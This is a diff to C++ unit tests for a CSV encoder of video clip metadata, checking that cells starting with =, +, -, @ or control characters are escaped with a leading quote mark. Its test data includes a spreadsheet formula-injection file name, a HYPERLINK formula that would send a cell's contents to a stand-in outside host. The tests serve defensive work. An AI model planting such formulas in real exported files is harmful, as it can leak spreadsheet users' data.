@@ -56,22 +56,84 @@ TEST(CSVEncoderTest, OuterTextsSurviveTheRoundTrip) {
     // Other targets' sets do not remove columns.
     MetadataVisibilitySettings visibility = onlyData(hidden);
     visibility.hiddenFieldIDsByTarget["visualReports"] = {"fileName"};
-    const std::vector<std::string> names = {"Maker, Inc.mov",   "12\" rig.mov",         "line\nfeed.mov",
-                                            "lone\rreturn.mov", " semi;colon\ttab.mov", "=cmd.mov",
-                                            "plain.mov",        "crlf\r\n.mov",         "caf\u00e9.mov"};
+    // Names a spreadsheet would run as formulas read back as text, behind a quote mark.
+    const std::vector<std::pair<std::string, std::string>> names = {
+        {"Maker, Inc.mov", "Maker, Inc.mov"},
+        {"12\" rig.mov", "12\" rig.mov"},
+        {"line\nfeed.mov", "line\nfeed.mov"},
+        {"lone\rreturn.mov", "lone\rreturn.mov"},
+        {" semi;colon\ttab.mov", " semi;colon\ttab.mov"},
+        {"=cmd.mov", "'=cmd.mov"},
+        {"=HYPERLINK(\"http://example.invalid/?\"&A2;\"open\").mov",
+         "'=HYPERLINK(\"http://example.invalid/?\"&A2;\"open\").mov"},
+        {"+1.mov", "'+1.mov"},
+        {"-2.mov", "'-2.mov"},
+        {"@SUM(A1).mov", "'@SUM(A1).mov"},
+        {"\ttab.mov", "'\ttab.mov"},
+        {"\rreturn.mov", "'\rreturn.mov"},
+        {"a=b+c-d@e.mov", "a=b+c-d@e.mov"},
+        {"plain.mov", "plain.mov"},
+        {"crlf\r\n.mov", "crlf\r\n.mov"},
+        {"caf\u00e9.mov", "caf\u00e9.mov"}};
     std::vector<ClipMetadata> clips;
-    for (const auto& n : names)
-        clips.push_back(kbtest::videoClip(n));
+    for (const auto& [name, cell] : names)
+        clips.push_back(kbtest::videoClip(name));
     const std::string csv = CSVEncoder::encode(clips, visibility);
     EXPECT_NE(csv.find("\"12\"\" rig.mov\""), std::string::npos);
     EXPECT_NE(csv.find("\n semi;colon\ttab.mov\n"), std::string::npos); // not quoted
+    EXPECT_NE(csv.find("\n\"'=cmd.mov\"\n"), std::string::npos); // the safe form: quoted, quote mark first
     auto rows = readBack(csv);
     if (!rows)
         GTEST_SKIP() << "python3 missing";
     ASSERT_EQ(rows->size(), names.size() + 1);
     EXPECT_EQ((*rows)[0], nlohmann::json::array({csvTitle(MetadataDisplayField::fileName)}));
     for (size_t i = 0; i < names.size(); ++i)
-        EXPECT_EQ((*rows)[i + 1], nlohmann::json::array({names[i]})) << i;
+        EXPECT_EQ((*rows)[i + 1], nlohmann::json::array({names[i].second})) << i;
+}
+
+// Every column of outside text is guarded alike; the numbers the report formats (a negative frame
+// rate, a channel count) stay numbers, and a text made from numbers that is not one is guarded too.
+TEST(CSVEncoderTest, FormulaCellsPerColumn) {
+    using F = MetadataDisplayField;
+    struct Case {
+        F field;
+        void (*set)(ClipMetadata&);
+        std::string cell;
+    };
+    const Case cases[] = {
+        {F::cameraMaker, [](ClipMetadata& c) { c.camera.manufacturer = "=1+1"; }, "'=1+1"},
+        {F::cameraModel, [](ClipMetadata& c) { c.camera.model = "@cam"; }, "'@cam"},
+        {F::fileReel, [](ClipMetadata& c) { c.reelName = "-A001"; }, "'-A001"},
+        {F::exposureISO, [](ClipMetadata& c) { c.recording.iso = "-3"; }, "'-3"}, // a tool's text
+        {F::timecodeStart, [](ClipMetadata& c) { c.timecode = "+01:00:00:00"; }, "'+01:00:00:00"},
+        {F::filePath, [](ClipMetadata& c) { c.path = "\t/media/x.mov"; }, "'\t/media/x.mov"},
+        {F::warnings,
+         [](ClipMetadata& c) {
+             c.warnings = {"=bad", "worse"};
+         },
+         "'=bad; worse"},
+        {F::timecodeFPS, [](ClipMetadata& c) { c.timecodeInfo = ClipTimecode{}, c.timecodeInfo->fps = -25; },
+         "-25"},
+        {F::audioChannels, [](ClipMetadata& c) { c.audioChannels = -2; }, "-2"},
+        {F::videoAspect, [](ClipMetadata& c) { c.width = -4, c.height = 3; }, "-1.33"},
+        {F::videoResolution, [](ClipMetadata& c) { c.width = -4, c.height = 3; }, "'-4 x 3"},
+        {F::fileName, [](ClipMetadata& c) { c.fileName = "A001.mov"; }, "A001.mov"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(std::string(rawValue(c.field)));
+        std::set<std::string> hidden;
+        for (auto f : allMetadataDisplayFields())
+            if (f != c.field)
+                hidden.insert(std::string(rawValue(f)));
+        ClipMetadata clip = kbtest::videoClip("A001.mov");
+        c.set(clip);
+        EXPECT_EQ(displayValue(c.field, clip), c.cell[0] == '\'' ? c.cell.substr(1) : c.cell);
+        auto rows = readBack(CSVEncoder::encode({clip}, onlyData(hidden)));
+        if (!rows)
+            GTEST_SKIP() << "python3 missing";
+        ASSERT_EQ(rows->size(), 2u);
+        EXPECT_EQ((*rows)[1], nlohmann::json::array({c.cell}));
+    }
 }
 
 TEST(CSVEncoderTest, EdgeShapes) {
